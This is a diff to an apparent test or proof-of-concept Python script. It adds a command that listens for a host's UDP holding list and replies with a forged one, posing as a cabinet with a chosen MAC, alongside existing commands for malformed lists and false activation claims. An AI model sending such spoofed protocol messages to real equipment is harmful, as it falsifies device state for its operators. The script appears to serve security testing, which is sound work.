@@ -7,6 +7,9 @@ transfer HOST: waits for HOST's holding list (UDP 25252, 0xFACE), asks HOST
 forge HOST: as a host never heard before: a malformed 0xFACE list (fa ce and
   8 zero bytes) to HOST, then the same request as "transfer"; prints the
   answer (empty when the connection is closed without one).
+list HOST MAC: waits for HOST's holding list and sends HOST a well-formed
+  holding list (UDP 25252, 0xFACE) of a cabinet of MAC text MAC holding the
+  product of HOST's first pan, ending 200 s earlier.
 claim HOST MAC UIDHEX BIN: a holding list on UDP 55555 (0x0BADCAFE) from a
   cabinet of MAC text MAC, saying it activated the pan UIDHEX in its bin BIN
   just now.
@@ -73,6 +76,29 @@ def transfer(host, forged=False):
     return 1
 
 
+def forged_list(host, mac):
+    u = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
+    u.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
+    u.bind(("", 25252))
+    u.settimeout(60)
+    deadline = time.time() + 60
+    while time.time() < deadline:
+        data, sender = u.recvfrom(65536)
+        if sender[0] != host or data[:2] != b"\xfa\xce":
+            continue
+        _, pos = read_qstring(data, 2)
+        _, pos = read_qstring(data, pos)
+        if len(data) - pos < 17:
+            continue
+        b, pid, rem, exp = struct.unpack_from(">BiiQ", data, pos)
+        entry = struct.pack(">Biiq", 7, pid, max(rem - 200, 1), exp - 200000)
+        u.sendto(b"\xfa\xce" + qstring(mac) + qstring("") + entry, (host, 25252))
+        print("list sent for product %d" % pid, flush=True)
+        return 0
+    print("no holding list heard", flush=True)
+    return 1
+
+
 def claim(host, mac, uid, bin_):
     now = int(time.time() * 1000)
     record = struct.pack(">QBBqqI", uid, 0, bin_, now + 600000, now, 0) + struct.pack(">I", 0xFFFFFFFF) + b"\x0b"
@@ -89,6 +115,8 @@ if __name__ == "__main__":
         sys.exit(transfer(sys.argv[2]))
     if what == "forge":
         sys.exit(transfer(sys.argv[2], forged=True))
+    if what == "list":
+        sys.exit(forged_list(sys.argv[2], sys.argv[3]))
     if what == "claim":
         sys.exit(claim(sys.argv[2], sys.argv[3], int(sys.argv[4], 16), int(sys.argv[5])))
     sys.exit(2)
